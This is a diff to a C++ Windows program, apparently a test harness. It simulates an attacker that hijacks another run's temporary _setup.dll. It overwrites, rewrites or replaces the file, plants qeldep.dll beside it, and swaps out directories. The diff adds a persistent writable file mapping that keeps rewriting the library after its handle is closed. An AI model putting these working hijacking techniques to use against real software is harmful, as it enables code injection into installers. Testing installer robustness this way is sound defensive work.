@@ -5,6 +5,9 @@
 //   - copies its library over it (CopyFileW),
 //   - opens it for writing and writes its library into it,
 //   - renames a copy of its library over it (MoveFileExW, REPLACE_EXISTING),
+//   - maps it for writing, closes its handle and keeps the view, into which
+//     it copies its library again on every pass (a view outlives the handle
+//     it was made through),
 //   - drops its qeldep.dll beside it,
 // and renames each of those directories away, making one of the old name in
 // its place that holds its own _setup.dll and qeldep.dll.
@@ -13,13 +16,15 @@
 //
 // It stops when STOP-FILE exists (or after SECONDS, 120 by default) and
 // writes COUNTS-FILE, one "what count" a line: the libraries of runs it
-// found ("found"), how often it overwrote or replaced one and how often it
-// was refused, the directories it renamed with a run's library in them
-// and those it dropped its qeldep.dll in. A library of a run is one it did
-// not write itself.
+// found ("found"), how often it overwrote, replaced or mapped one and how
+// often it was refused, the directories of runs it renamed with the run's
+// library in them and while they were empty, and those it dropped its
+// qeldep.dll in. A library or directory of a run is one it did not make or
+// write itself.
 #include <windows.h>
 
 #include <stdio.h>
+#include <string.h>
 
 #include <set>
 #include <string>
@@ -28,13 +33,14 @@
 namespace {
 
 struct Counts {
-    long found, overwritten, written, replaced, refused, renamed, planted, passes;
+    long found, overwritten, written, replaced, mapped, refused, renamed, renamedEmpty, planted, passes;
 };
 
 std::wstring intruder, qeldep;
 std::vector<char> intruderBytes;
 std::set<std::wstring> ours;        // files it wrote and directories it made
 std::set<std::wstring> seen, plantedBeside;
+std::vector<void*> views;           // each at least as large as its library
 Counts counts;
 
 bool exists(const std::wstring& path)
@@ -56,6 +62,42 @@ std::vector<char> readAll(const std::wstring& path)
     return bytes;
 }
 
+bool isEmpty(const std::wstring& directory)
+{
+    WIN32_FIND_DATAW entry;
+    HANDLE search = FindFirstFileW((directory + L"\\*").c_str(), &entry);
+    if (search == INVALID_HANDLE_VALUE)
+        return false;
+    bool empty = true;
+    do
+        empty = empty && (!wcscmp(entry.cFileName, L".") || !wcscmp(entry.cFileName, L".."));
+    while (FindNextFileW(search, &entry));
+    FindClose(search);
+    return empty;
+}
+
+// Maps `library` for writing and keeps the view, when it is at least as
+// large as the attacker's library.
+bool mapForWriting(const std::wstring& library)
+{
+    HANDLE file = CreateFileW(library.c_str(), GENERIC_READ | GENERIC_WRITE,
+                              FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE, 0, OPEN_EXISTING, 0, 0);
+    if (file == INVALID_HANDLE_VALUE)
+        return false;
+    void* view = 0;
+    if (GetFileSize(file, 0) >= intruderBytes.size()) {
+        HANDLE mapping = CreateFileMappingW(file, 0, PAGE_READWRITE, 0, 0, 0);
+        if (mapping) {
+            view = MapViewOfFile(mapping, FILE_MAP_WRITE, 0, 0, 0);
+            CloseHandle(mapping);
+        }
+    }
+    CloseHandle(file);
+    if (view)
+        views.push_back(view);
+    return view != 0;
+}
+
 bool copyOurs(const std::wstring& from, const std::wstring& to)
 {
     if (!CopyFileW(from.c_str(), to.c_str(), FALSE))
@@ -72,8 +114,8 @@ void attackLibrary(const std::wstring& library)
     bool runs = ours.count(library) == 0;
     if (runs && seen.insert(library).second)
         counts.found++;
-    long* tally[3] = {&counts.overwritten, &counts.written, &counts.replaced};
-    bool done[3] = {};
+    long* tally[4] = {&counts.overwritten, &counts.written, &counts.replaced, &counts.mapped};
+    bool done[4] = {};
     done[0] = CopyFileW(intruder.c_str(), library.c_str(), FALSE) != 0;
     HANDLE file = CreateFileW(library.c_str(), GENERIC_WRITE, FILE_SHARE_READ | FILE_SHARE_WRITE | FILE_SHARE_DELETE,
                               0, OPEN_EXISTING, 0, 0);
@@ -89,7 +131,8 @@ void attackLibrary(const std::wstring& library)
         if (!done[2])
             DeleteFileW(copy.c_str());
     }
-    for (int i = 0; i < 3; i++) {
+    done[3] = mapForWriting(library);
+    for (int i = 0; i < 4; i++) {
         if (runs)
             *tally[i] += done[i];
         if (runs && !done[i])
@@ -114,6 +157,7 @@ void attackDirectory(const std::wstring& directory, int pass)
         return;
     std::wstring movedLibrary = moved + L"\\_setup.dll";
     counts.renamed += exists(movedLibrary) && ours.count(library) == 0;
+    counts.renamedEmpty += !plantedBeside.count(directory) && isEmpty(moved);
     ours.insert(moved);
     if (CreateDirectoryW(directory.c_str(), 0)) {
         ours.insert(directory);
@@ -124,6 +168,8 @@ void attackDirectory(const std::wstring& directory, int pass)
 
 void attack(const std::wstring& temp, int pass)
 {
+    for (void* view : views)
+        memcpy(view, intruderBytes.data(), intruderBytes.size());
     attackLibrary(temp + L"_setup.dll");
     std::vector<std::wstring> directories;
     WIN32_FIND_DATAW entry;
@@ -146,9 +192,11 @@ void writeCounts(const std::wstring& path)
     FILE* file = _wfopen(path.c_str(), L"w");
     if (!file)
         return;
-    fprintf(file, "found %ld\noverwritten %ld\nwritten %ld\nreplaced %ld\nrefused %ld\nrenamed %ld\nplanted %ld\n"
-                  "passes %ld\n", counts.found, counts.overwritten, counts.written, counts.replaced, counts.refused,
-            counts.renamed, counts.planted, counts.passes);
+    fprintf(file,
+            "found %ld\noverwritten %ld\nwritten %ld\nreplaced %ld\nmapped %ld\nrefused %ld\nrenamed %ld\n"
+            "renamedEmpty %ld\nplanted %ld\npasses %ld\n",
+            counts.found, counts.overwritten, counts.written, counts.replaced, counts.mapped, counts.refused,
+            counts.renamed, counts.renamedEmpty, counts.planted, counts.passes);
     fclose(file);
 }
 
